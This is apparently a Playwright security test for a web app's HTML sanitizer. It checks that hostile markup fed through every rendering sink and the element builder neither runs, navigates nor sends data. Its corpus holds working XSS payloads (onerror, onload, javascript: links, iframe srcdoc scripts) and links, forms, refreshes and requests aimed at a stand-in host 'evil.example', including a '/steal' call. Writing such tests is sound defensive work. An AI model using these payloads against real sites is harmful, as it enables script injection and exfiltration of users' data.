import { expect, test, type Page } from "./test";
import { inApp } from "./appRoot";
import type { RenderContextLike } from "../app/mvc/controlsFactory";
import type { mvcRecord } from "../app/mvc/router";
import type { ControlDefinition } from "../app/core/pageFormat";
import { waitForAppStart, waitForChunksAfterFirstPage } from "./appStarted";

// Page data, backend replies and dictionary texts that try to reach past the markup cleaning:
// live links (HTML, image-map and SVG anchors), forms, style sheets, refreshes and script, through
// every markup sink and through the element builder called by name from page data. Nothing may
// run, nothing may navigate the app or submit anywhere, and every link that stays must open only
// through the browser opening.

const EVIL = "https://evil.example";

const CORPUS = [
  `<a href="${EVIL}/a" target="_top">plain link</a>`,
  `<map name="m"><area shape="rect" coords="0,0,400,400" href="${EVIL}/area"></map><img usemap="#m" width="40" height="40" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  `<svg width="40" height="40"><a xlink:href="${EVIL}/svg-xlink"><rect width="40" height="40"></rect></a></svg>`,
  `<svg width="40" height="40"><a href="${EVIL}/svg-href"><text y="20">t</text></a></svg>`,
  `<form action="${EVIL}/form" method="post"><input name="q" value="1"><button>send</button></form>`,
  `<button formaction="${EVIL}/formaction">b</button>`,
  `<base href="${EVIL}/base/">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  `<link rel="stylesheet" href="${EVIL}/sheet.css">`,
  `<style>body{background:url(${EVIL}/style-bg)}</style>`,
  `<div style="background-image:url(${EVIL}/inline-bg)">d</div>`,
  `<div style="background:u\\72l(${EVIL}/escaped-bg)">d</div>`,
  "<img src=x onerror=__xss()>",
  "<svg onload=__xss()>",
  '<a href="javascript:__xss()">j</a>',
  "<iframe srcdoc='<script>parent.__xss()</script>'></iframe>",
  "<details open ontoggle=__xss()>",
];

interface Outcome {
  runs: number;
  opened: number;
  found: string[];
  links: { tag: string; href: string | null; url: string | null }[];
  sinksFilled: boolean;
}

async function start(page: Page): Promise<{ evilRequests: string[]; navigations: string[] }> {
  const evilRequests: string[] = [];
  const navigations: string[] = [];
  await page.route(EVIL + "/**", (route) => {
    evilRequests.push(route.request().url());
    return route.abort();
  });
  await page.goto("/");
  await waitForAppStart(page);
  await waitForChunksAfterFirstPage(page);
  page.on("framenavigated", (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url());
  });
  return { evilRequests, navigations };
}

test("hostile markup through every sink runs nothing, navigates nowhere and routes its links", async ({ page }) => {
  const errors: string[] = [];
  page.on("pageerror", (error) => errors.push(error.message));
  const { evilRequests, navigations } = await start(page);
  const address = page.url();

  const outcome: Outcome = await inApp(
    page,
    async (app, corpus) => {
      type Loose = Record<string, unknown>;
      const win = window as unknown as { __xss: () => void; open: (...args: unknown[]) => unknown };
      let runs = 0;
      let opened = 0;
      win.__xss = () => void (runs += 1);
      win.open = () => {
        opened += 1;
        return null;
      };
      const host = document.createElement("div");
      host.id = "safetyHost";
      document.body.prepend(host);
      const render = (controls: ControlDefinition[]) =>
        new Promise<void>((resolve) => app.renderer.renderType(undefined, host, controls, new app.controlContext({}) as RenderContextLike, () => resolve()));

      app.dynamicData.safety = { text: "first" };
      await render([{ type: "data_spandynamic", name: "safetySpan", title: "<b><T></b>", properties: { "<T>": "safety.text" } }]);
      let sinksFilled = true;
      for (const text of corpus) {
        app.element.create(host, { tag: "div", simplehtml: text });
        app.element.create(host, { tag: "div", html: "markup" }, { model: { markup: text }, view: {} } as mvcRecord);
        app.element.create(host, { tag: "div", dataSimplehtml: { html: text + "<i><V></i>", props: { "<V>": text } } });
        const field = document.createElement("div");
        field.id = "field";
        host.appendChild(field);
        app.animation.TextFit.renderTextFields([field], { field: text });
        // A bubble's text and an input's failure message.
        const layer = document.createElement("div");
        const control = document.createElement("div");
        layer.appendChild(control);
        host.appendChild(layer);
        new app.animation.API.showPaveNeutral(layer, control, text, "bubbleText");
        const valid = document.createElement("div");
        host.appendChild(valid);
        const input = document.createElement("input");
        new app.inputValidator({ name: "safety", view: { In: input, valid }, opt: {} }).message(text);
        await render([{ type: "data_label", title: text, description: text }]);
        // The dynamic span fills its title again after a data change.
        (app.dynamicData.safety as Loose).text = text;
        app.radio.broadcast("dataModelChange", "safety.text");
        await new Promise((resolve) => setTimeout(resolve, 0));
        const span = host.querySelector("span b");
        if (!span) sinksFilled = false;
      }
      // Every picture the texts carried has loaded or failed, and the events queued meanwhile have run.
      await Promise.all(
        Array.from(host.querySelectorAll("img"))
          .filter((image) => !image.complete)
          .map((image) => new Promise((done) => ["load", "error"].forEach((type) => image.addEventListener(type, done, { once: true })))),
      );
      await new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      // The last bubble stays (each new one replaces the one before); every message was shown.
      if (!document.getElementById("vud.animation.notificationSetup.bubbleText")?.innerHTML) sinksFilled = false;

      const found: string[] = [];
      for (const tag of ["script", "form", "style", "link", "meta", "base", "iframe"]) {
        if (host.querySelector(tag)) found.push(tag + " element");
      }
      for (const element of Array.from(host.querySelectorAll("*"))) {
        for (const attribute of Array.from(element.attributes)) {
          const name = attribute.name.toLowerCase();
          if (name.startsWith("on") || name === "srcdoc" || name === "formaction" || name === "action") found.push(element.tagName + " " + name);
          if (name === "style" && /url/i.test(attribute.value)) found.push(element.tagName + " style url");
          if (name === "href" && attribute.value.includes("evil")) found.push(element.tagName + " live href");
          if (name === "xlink:href") found.push(element.tagName + " xlink:href");
        }
      }
      const links = Array.from(host.querySelectorAll("a, area")).map((link) => ({
        tag: link.tagName.toLowerCase(),
        href: link.getAttribute("href"),
        url: link.getAttribute("data-url"),
      }));
      // A plain click on every link and button: none may leave the app or submit anything.
      for (const element of Array.from(host.querySelectorAll("a, area, button, input"))) {
        (element as HTMLElement).click?.();
        element.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
      }
      // What the clicks queued (a navigation, a submission) has run by the frame after next.
      await new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      return { runs, opened, found: Array.from(new Set(found)), links, sinksFilled };
    },
    CORPUS,
  );

  expect(outcome.found).toEqual([]);
  expect(outcome.runs).toBe(0);
  expect(outcome.opened).toBe(0);
  expect(outcome.sinksFilled).toBe(true);
  // Every link that stays is inert and keeps its address for the browser opening.
  const live = outcome.links.filter((link) => link.href !== null && link.href !== "javascript: void(0)");
  expect(live).toEqual([]);
  for (const tag of ["a", "area"]) expect(outcome.links.some((link) => link.tag === tag && link.url?.startsWith(EVIL))).toBe(true);
  expect(outcome.links.filter((link) => link.url?.includes("svg-")).map((link) => link.url)).toEqual(
    expect.arrayContaining([EVIL + "/svg-xlink", EVIL + "/svg-href"]),
  );
  expect(navigations).toEqual([]);
  expect(page.url()).toBe(address);
  expect(evilRequests).toEqual([]);
  expect(errors).toEqual([]);
});

test("page data calling the element builder and the request functions by name runs nothing and sends nothing away", async ({ page }) => {
  const errors: string[] = [];
  page.on("pageerror", (error) => errors.push(error.message));
  const { evilRequests } = await start(page);

  const outcome = await inApp(
    page,
    async (app, evil) => {
      const win = window as unknown as { __xss: () => void };
      let runs = 0;
      win.__xss = () => void (runs += 1);
      const fields = { command2: "", param3: "", param4: "" };
      const call = (command1: string, param1: unknown, param2: unknown) => ({ type: "vud_function", command1, param1, param2, ...fields });
      const scriptsBefore = document.querySelectorAll("script").length;
      app.Action.router(
        [
          call("element.create", false, { tag: "img", attributes: { src: "x", onerror: "__xss()" } }),
          call("element.create", false, { tag: "script", str: "__xss()" }),
          call("element.create", false, { tag: "iframe", attributes: { srcdoc: "<script>parent.__xss()</script>" } }),
          call("element.create", false, { tag: "svg", attributes: { onload: "__xss()" } }),
          call("element.elm", false, { tag: "img", attributes: { src: "x", ONERROR: "__xss()" } }),
          call("requestJson", evil + "/steal", { get: {} }),
          call("requestJson", ["getEventHandler", evil + "/second"], { get: {} }),
          call("ajax.wrapper.get", evil + "/ajax", null),
          call("load.xhr", evil + "/xhr", null),
          call("load.img", evil + "/img.json", null),
        ],
        {},
        {},
        null,
        false,
      );
      // The builder's own product, attached to the page, and an inline one with a script link.
      const built = (app.element as { create(target: Element, spec: unknown): HTMLElement }).create(document.body, {
        tag: "a",
        attributes: { href: "javascript:__xss()", id: "scriptLink" },
        str: "link",
      });
      built.click();
      // What the click queued (a navigation to the link) has run by the frame after next.
      await new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done)));
      built.remove();
      return { runs, scripts: document.querySelectorAll("script").length - scriptsBefore, href: built.getAttribute("href") };
    },
    EVIL,
  );

  expect(outcome).toEqual({ runs: 0, scripts: 0, href: null });
  expect(evilRequests).toEqual([]);
  expect(errors).toEqual([]);
});
